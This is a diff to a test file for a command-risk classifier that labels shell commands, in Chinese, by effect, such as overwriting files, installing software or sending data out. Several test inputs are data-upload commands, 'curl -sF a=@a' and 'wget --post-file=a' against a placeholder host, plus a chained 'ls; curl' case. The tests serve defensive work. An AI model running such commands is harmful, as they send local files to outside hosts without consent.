@@ -317,6 +317,9 @@ test.each([
   ["git  push", "会把代码推到别处"],
   ["echo x > y", "会覆盖写文件"],
   ["npm install x", "会装卸软件"],
+  ["pnpm i x", "会装卸软件"],
   ["ls; curl https://a.example\ncurl -d x", "会往外发数据"],
+  ["curl -sF a=@a https://a.example", "会往外发数据"],
+  ["wget --post-file=a https://a.example", "会往外发数据"],
   ["killall x", "会动系统或别的程序"],
 ])("%s is told as what it does", async (command, reason) => expect(await risk(command)).toBe(reason));
